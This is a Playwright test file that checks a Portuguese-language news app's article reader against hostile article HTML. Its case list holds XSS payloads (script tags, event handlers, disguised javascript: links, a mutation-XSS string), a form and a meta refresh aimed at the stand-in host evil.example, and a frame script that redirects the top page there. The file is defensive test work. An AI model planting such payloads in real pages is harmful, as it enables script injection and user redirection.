import { Browser, BrowserContext, devices, expect, Page, Route, test } from '@playwright/test';
import { DEMO_BASE, seedSession, viewerSession } from './support/demo-session';

/**
 * Article bodies written to take over the app: forms, image maps, style sheets, base and meta,
 * frames that reach for the top page, script payloads. Each is opened the viewer's way (a tap in
 * the text-news list), then every control left in the body is tapped. Afterwards the app's page
 * is still the reader, the app's header and tab bar look as they did, the reader's header is not
 * covered, and no script of the body ran.
 */

const PARALLEL = 4;
/** Another site: its pages are served by the test. */
const EVIL = 'https://evil.example';
const FRAMES = 'https://frames.example';

interface Case {
  name: string;
  body: string;
  title?: string;
}

const ran = (tag: string) => `window.top.__pwned = (window.top.__pwned || []).concat('${tag}')`;

const CASES: Case[] = [
  {
    name: 'a plain article',
    body: '<p>Texto <b>comum</b> com <a href="https://www.zemlari.com.br/">link</a>.</p>',
  },
  {
    name: 'a form that sends a typed field away',
    body: `<form action="${EVIL}/submit" method="get"><input name="q" value="digitado"><button type="submit">Enviar</button></form>`,
  },
  {
    name: 'an image submit',
    body: `<input type="image" src="${EVIL}/b.png" formaction="${EVIL}/img">`,
  },
  {
    name: 'an image map',
    body: `<img src="https://cdn.example/a.png" usemap="#m" width="300" height="120"><map name="m"><area shape="default" href="${EVIL}/map"></map>`,
  },
  {
    name: 'a frame that moves the top page on a tap',
    body: `<iframe src="${FRAMES}/top.html" width="300" height="150"></iframe>`,
  },
  {
    name: 'a frame asking for camera, microphone and location',
    body: `<iframe src="${FRAMES}/plain.html" allow="camera; microphone; geolocation" width="300" height="150"></iframe>`,
  },
  {
    name: 'a frame with a sandbox of its own',
    body: `<iframe src="${FRAMES}/top.html" sandbox="allow-scripts allow-top-navigation" width="300" height="150"></iframe>`,
  },
  {
    name: 'an inline frame document',
    body: `<iframe srcdoc="<script>${ran('srcdoc')}</script>"></iframe>`,
  },
  {
    name: 'a style sheet',
    body: '<style>ion-tab-bar, .tabs-header ion-toolbar { --background: lime !important; background: lime !important } ion-back-button { display: none !important } ion-toolbar { --background: lime !important }</style><p>x</p>',
  },
  { name: 'a linked style sheet', body: `<link rel="stylesheet" href="${EVIL}/s.css"><p>x</p>` },
  { name: 'a base address', body: `<base href="${EVIL}/"><a href="pagina">relativo</a>` },
  {
    name: 'a refresh',
    body: `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh"><p>x</p>`,
  },
  { name: 'a relative link', body: '<a href="/app/home-tab">início</a>' },
  { name: 'a link without a scheme', body: '<a href="//evil.example/p">outro</a>' },
  { name: 'a disguised script link', body: `<a href="jav&#x09;ascript:${ran('tab')}">x</a>` },
  { name: 'a script link', body: `<a href="javascript:${ran('js')}">x</a>` },
  { name: 'a link for the top page', body: `<a href="${EVIL}/top" target="_top">topo</a>` },
  {
    name: 'a cover over the whole screen',
    body: `<div style="position: fixed; inset: 0; z-index: 99999; background: red"><a href="${EVIL}/cover">x</a></div>`,
  },
  { name: 'a script', body: `<script>${ran('script')}</script><p>x</p>` },
  { name: 'a handler on a picture', body: `<img src="data:," onerror="${ran('onerror')}">` },
  {
    name: 'a handler on a vector picture',
    body: `<svg onload="${ran('svg')}"><circle r="5"></circle></svg>`,
  },
  {
    name: 'a mutation payload',
    body: `<math><mtext><table><mglyph><style><img src="data:," onerror="${ran('mxss')}">`,
  },
  {
    name: 'a toggle handler',
    body: `<details open ontoggle="${ran('toggle')}"><summary>s</summary>d</details>`,
  },
  { name: 'a click handler', body: `<a href="#" onclick="${ran('onclick')}">x</a>` },
  {
    name: 'an object',
    body: `<object data="javascript:${ran('object')}"></object><embed src="javascript:${ran('embed')}">`,
  },
  {
    name: 'a link in the title',
    title: `Título <a href="${EVIL}/title">com link</a>`,
    body: '<p>Sem links no corpo</p>',
  },
];

/** The frame a request came from; none yet for the first request of a new tab. */
function frameOf(route: Route) {
  try {
    return route.request().frame();
  } catch {
    return null;
  }
}

/** What must not change on the app's own parts. */
const WATCHED = {
  'app header': 'app-tabs .tabs-header ion-toolbar',
  'tab bar': 'app-tabs ion-tab-bar',
  'reader header': 'app-article-view ion-toolbar',
  'back button': 'app-article-view ion-back-button',
};
const PROPERTIES = ['display', 'visibility', 'opacity', 'background-color', 'color', 'height'];

async function looks(page: Page): Promise<Record<string, string>> {
  return page.evaluate(
    ([watched, properties]) => {
      const seen: Record<string, string> = {};
      for (const [name, selector] of Object.entries(watched)) {
        const el = document.querySelector(selector);
        const style = el ? getComputedStyle(el) : null;
        const bg = el ? getComputedStyle(el).getPropertyValue('--background').trim() : '';
        seen[name] = style
          ? properties.map((p) => `${p}=${style.getPropertyValue(p)}`).join(';') + `;--bg=${bg}`
          : 'missing';
      }
      return seen;
    },
    [WATCHED, PROPERTIES] as const,
  );
}

/** Opens the case's article from the list and taps what it holds; resolves with what went wrong. */
async function runCase(
  browser: Browser,
  hostile: Case,
  id: number,
  baseline?: Record<string, string>,
): Promise<{ problems: string[]; seen: Record<string, string> }> {
  const { viewport, userAgent, deviceScaleFactor, isMobile, hasTouch } = devices['Pixel 7'];
  const phone = { viewport, userAgent, deviceScaleFactor, isMobile, hasTouch };
  let context: BrowserContext;
  let page: Page;
  try {
    context = await browser.newContext({ ...phone, baseURL: DEMO_BASE });
    page = await context.newPage();
  } catch (error) {
    return { problems: [`no page: ${(error as Error).message}`], seen: {} };
  }
  page.setDefaultTimeout(8_000);
  page.setDefaultNavigationTimeout(20_000);
  const problems: string[] = [];
  let seen: Record<string, string> = {};
  page.on('pageerror', (error) => problems.push(`page error: ${error.message.split('\n')[0]}`));
  page.on('dialog', (dialog) => {
    problems.push(`a dialog opened: ${dialog.message()}`);
    void dialog.dismiss();
  });
  const evilRequests: string[] = [];
  try {
    await seedSession(context, await viewerSession(browser));
    await context.route(`${EVIL}/**`, (route) => {
      if (route.request().isNavigationRequest() && frameOf(route) === page.mainFrame()) {
        evilRequests.push(route.request().url());
      }
      const css = 'ion-tab-bar, ion-toolbar { display: none !important }';
      return route.request().url().endsWith('.css')
        ? route.fulfill({ contentType: 'text/css', body: css })
        : route.fulfill({ contentType: 'text/html', body: '<p>outro site</p>' });
    });
    await context.route(`${FRAMES}/**`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body:
          '<body style="margin:0;height:150px;background:#eee">quadro<script>' +
          `document.addEventListener('click', () => { try { top.location = '${EVIL}/framed'; } catch (e) {} });` +
          `try { top.document.body.style.background = 'lime'; } catch (e) {}` +
          '</script></body>',
      }),
    );
    await context.route('https://cdn.example/**', (route) => route.fulfill({ status: 404 }));
    const article = {
      id,
      title: hostile.title ?? `Caso ${id}`,
      subtitle: 'Subtítulo',
      description: hostile.body,
      thumbnail_large: '',
      published_at: '2026-12-20 18:00:00',
    };
    await page.route(/\/pavelin\/article\/latest\/15\?page=1$/, (route) =>
      route.fulfill({ json: { articles: { data: [article], next_page_url: null } } }),
    );

    await page.clock.install();
    await page.goto('/');
    await expect(page).toHaveURL(/\/app\/home-tab$/);
    await page.locator('ion-tab-button[tab="textnews-tab"]').click();
    await page.locator('list-textnews .title').first().click();
    const readerUrl = new RegExp(`/app/textnews-tab/article-view/${id}$`);
    await expect(page).toHaveURL(readerUrl);
    const reader = page.locator('app-article-view');
    await expect(reader.locator('.article-body')).toBeAttached();
    // The link listeners are attached a second after the page is set up: the taps come after.
    await page.clock.fastForward(1_100);

    const controls = reader.locator(
      '.article-body :is(a, area, img, iframe, button, input, select, textarea, summary, details, label, div, object, embed), .article-title a, ion-title a',
    );
    const count = await controls.count();
    for (let i = 0; i < count; i++) {
      const control = controls.nth(i);
      if (!(await control.isVisible())) continue;
      await control.click({ force: true, timeout: 2_000 }).catch(() => undefined);
      for (const other of context.pages()) if (other !== page) await other.close();
      await expect(page, `after a tap on control ${i}`).toHaveURL(readerUrl);
    }

    // The page transition and the tab bar's hiding settle first; what a body changed stays.
    await expect(page.locator('app-tabs ion-tab-bar'))
      .toBeHidden()
      .catch(() => problems.push('the tab bar shows over the reader'));
    const headerOnTop = () =>
      page.evaluate(() => {
        const box = document.querySelector('app-article-view ion-toolbar')?.getBoundingClientRect();
        if (!box) return false;
        const hit = document.elementFromPoint(box.x + 30, box.y + box.height / 2);
        return !!hit?.closest('app-article-view ion-header');
      });
    await expect
      .poll(headerOnTop, { message: 'the reader header is not covered' })
      .toBe(true)
      .catch(() => problems.push('the reader header is covered'));
    if (baseline) {
      await expect
        .poll(() => looks(page), { message: 'the app looks as it did' })
        .toEqual(baseline)
        .catch(() => undefined);
    }
    seen = await looks(page);
    if (baseline) {
      for (const [part, style] of Object.entries(seen)) {
        if (style !== baseline[part]) problems.push(`${part} changed: ${style}`);
      }
    }
    const pwned = await page.evaluate(() => (window as unknown as { __pwned?: string[] }).__pwned);
    if (pwned) problems.push(`scripts ran: ${pwned.join(', ')}`);
    if (evilRequests.length) problems.push(`the page went to ${evilRequests.join(', ')}`);
    await expect(page).toHaveURL(readerUrl);
  } catch (error) {
    problems.push(String((error as Error).message ?? error).split('\n')[0]);
  } finally {
    await context.close();
  }
  return { problems, seen };
}

test('a hostile article body cannot run, navigate the app or restyle it', async ({
  playwright,
}, testInfo) => {
  // A browser of its own: hundreds of contexts here must leave nothing behind for later tests
  // (media playback in a shared browser stalled after this table).
  const browser = await playwright.chromium.launch(testInfo.project.use.launchOptions);
  try {
    test.setTimeout(5 * 60_000);
    const started = Date.now();
    // The plain article gives the looks every other case must keep.
    const plain = await runCase(browser, CASES[0], 7100);
    expect(plain.problems).toEqual([]);
    const failures: string[] = [];
    let next = 1;
    async function worker(): Promise<void> {
      while (next < CASES.length) {
        const index = next++;
        const { problems } = await runCase(browser, CASES[index], 7100 + index, plain.seen);
        if (problems.length) failures.push(`${CASES[index].name}: ${problems.join(' | ')}`);
      }
    }
    await Promise.all(Array.from({ length: PARALLEL }, worker));
    const seconds = ((Date.now() - started) / 1000).toFixed(0);
    console.log(
      `hostile articles: ${CASES.length} cases run, ${failures.length} cases failed (${seconds} s)`,
    );
    expect(failures).toEqual([]);
  } finally {
    await browser.close();
  }
});
